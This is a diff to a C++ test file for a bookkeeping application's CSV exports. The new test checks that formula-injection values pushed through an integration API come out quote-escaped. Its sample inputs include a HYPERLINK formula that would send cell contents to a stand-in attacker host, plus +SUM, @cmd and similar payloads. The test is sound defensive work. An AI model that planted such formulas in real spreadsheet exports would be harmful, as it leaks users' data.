@@ -173,6 +173,30 @@ TEST_F(ReportsTest, RelationsExportIsTheFixedCsvFile) {
                           country, segment));
 }
 
+// What a shop pushes reaches the bookkeeper's spreadsheet through the export: a
+// name or a contact that would run as a formula there comes out as plain text.
+TEST_F(ReportsTest, RelationsExportDisarmsFormulasAShopPushed) {
+    auto key = server_->post_json("/api/v1/api-keys", fmt::format(R"({{"name":"shop","company_id":"{}"}})", company_));
+    ASSERT_EQ(key.status, 200) << key.body;
+    const Headers bearer{{"authorization", "Bearer " + key.json().at("token").get<std::string>()}};
+    const std::string pushed[] = {
+        R"json({"external_ref":"C-1","name":"=HYPERLINK(\"http://evil.example/?x=\"&A1,\"klik\")"})json",
+        R"json({"external_ref":"C-2","name":"+SUM(1+1)","contact":"-2+3"})json",
+        R"json({"external_ref":"C-3","name":"@cmd","telephone":"+31 20 123"})json",
+    };
+    for (const auto& body : pushed) {
+        auto res = server_->post_json("/api/v1/integration/relations", body, bearer);
+        ASSERT_EQ(res.status, 200) << res.body;
+    }
+    auto res = fetch("export/relations.csv");
+    ASSERT_EQ(res.status, 200) << res.body;
+    EXPECT_EQ(res.body,
+              "nummer,naam,contact,email,telefoon,kvk,btw,adres,postcode,plaats,land,iban,segment\n"
+              "000002,'+SUM(1+1),'-2+3,,,,,,,,NL,,zakelijk\n"
+              "000001,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"klik\"\")\",,,,,,,,,NL,,zakelijk\n"
+              "000003,'@cmd,,,'+31 20 123,,,,,,NL,,zakelijk\n");
+}
+
 TEST_F(ReportsTest, InvoicesExportListsNumberedDocumentsByIssueDate) {
     relation("R1", "Acme");
     const auto march = make({.issued = "2024-03-01"});
@@ -293,7 +317,7 @@ TEST_F(ExportBytesTest, RelationsFileKeepsItsBytes) {
               "nummer,naam,contact,email,telefoon,kvk,btw,adres,postcode,plaats,land,iban,segment\n"
               "R2,\"Caf\xc3\xa9 \xc3\x9cnie\nTweede regel\",,,,,,,,,NL,,zakelijk\n"
               "R1,\"Jansen, \"\"Smit\"\" & Zoon\",,,,,,,,,NL,,zakelijk\n"
-              "000007,\"Jansen, \"\"Smit\"\" & Zoon\",\"P. \"\"Piet\"\" Jansen\",p@example.nl,+31 20 123,12345678,"
+              "000007,\"Jansen, \"\"Smit\"\" & Zoon\",\"P. \"\"Piet\"\" Jansen\",p@example.nl,'+31 20 123,12345678,"
               "NL001234567B01,\"Dorpsstraat 1\nachterom\",1234 AB,\xc3\x89tten-Leur,NL,NL91ABNA0417164300,zakelijk\n"
               "R3,\"cr\ronly\",,,,,,,,,NL,,zakelijk\n");
 }
